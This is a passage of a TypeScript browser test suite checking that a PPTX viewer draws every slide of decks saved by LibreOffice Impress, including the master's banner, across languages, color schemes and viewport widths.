      expect(await Promise.all([0, 1, 2].map((i) => drawn.nth(i).locator('.slide-wrapper').textContent()))).toEqual(['第 1 页', '第 2 页', '第 3 页']);
      // Slides 1 and 3 each get two elements from beneath, slide 2 none. The texts checked just
      // before show that slide 2 kept its own content.
      expect(await Promise.all([0, 1, 2].map((i) => under(i).count()))).toEqual([2, 0, 2]);
      expect(await under(2).allTextContents()).toContain(FIRM_BANNER);
      await screenshot(page, SUITE, 'hidden-banner-dark-zh-860');
    } finally {
      await page.close();
    }
  }, 90_000);

  // The test needs an installed LibreOffice to save the deck, so it is skipped where none is
  // found; the note is added to the title.
  it.skipIf(!sofficePath).each([
    { language: 'zh', colorScheme: 'light', viewport: { width: 1280, height: 800 } },
    { language: 'en', colorScheme: 'dark', viewport: { width: 860, height: 800 } },
  ] as const)(`draws every slide of a deck saved by LibreOffice Impress over its master's banner ($language, $colorScheme, $viewport.width wide)${IMPRESS_SKIP_NOTE}`, async ({ language, colorScheme, viewport }) => {
    const deck = path.join(folders.work, `impress-${language}.pptx`);
    // Each case gets a temporary folder of its own under the base folder, which is removed with it
    // when the suite ends.
    const saved = await savedByImpress({ deck: await firmDeck(3) }, fs.mkdtempSync(path.join(folders.base, 'impress-')));
    fs.writeFileSync(deck, saved.deck!);
    const page = await openAnswerPageOf(browser, core, server, { language, colorScheme, viewport, cwd: folders.work, answer: `演示文稿：${deck}` });
    const errors: string[] = [];
    // The listener collects exceptions the page leaves uncaught. It is attached before the card is
    // opened, so the reading and drawing of the deck are covered from the start.
    page.on('pageerror', (error) => errors.push(error.message));
    try {
      await openCard(page, path.basename(deck));
      const drawn = page.locator('[data-testid="pptx-viewer"] .pptx-preview-slide-wrapper');
      await expect.poll(() => drawn.count(), { timeout: 30_000 }).toBe(3);
      for (let i = 0; i < 3; i += 1) {
        expect(await drawn.nth(i).locator('.slide-wrapper').textContent()).toContain(`第 ${i + 1} 页`);
        // The banner is looked for in the master's layer of each slide, so a banner copied into
        // the slide's own content would not satisfy this.
        expect(await drawn.nth(i).locator('.slide-master-wrapper').textContent()).toContain(FIRM_BANNER);
      }
      // An element with the alert role would mean the viewer is showing an error, even with three
      // slides drawn.
      expect(await page.locator('[data-testid="pptx-viewer"] [role="alert"]').count()).toBe(0);
      expect(fitFaults(await slideFit(page.getByTestId('pptx-viewer')), 3, WIDE)).toEqual([]);
      await screenshot(page, SUITE, `impress-pptx-${colorScheme}-${language}-${viewport.width}`);
      // Reading the deck threw nothing the page did not catch.
      expect(errors).toEqual([]);
    } finally {
      await page.close();
    }
  }, 120_000);
});
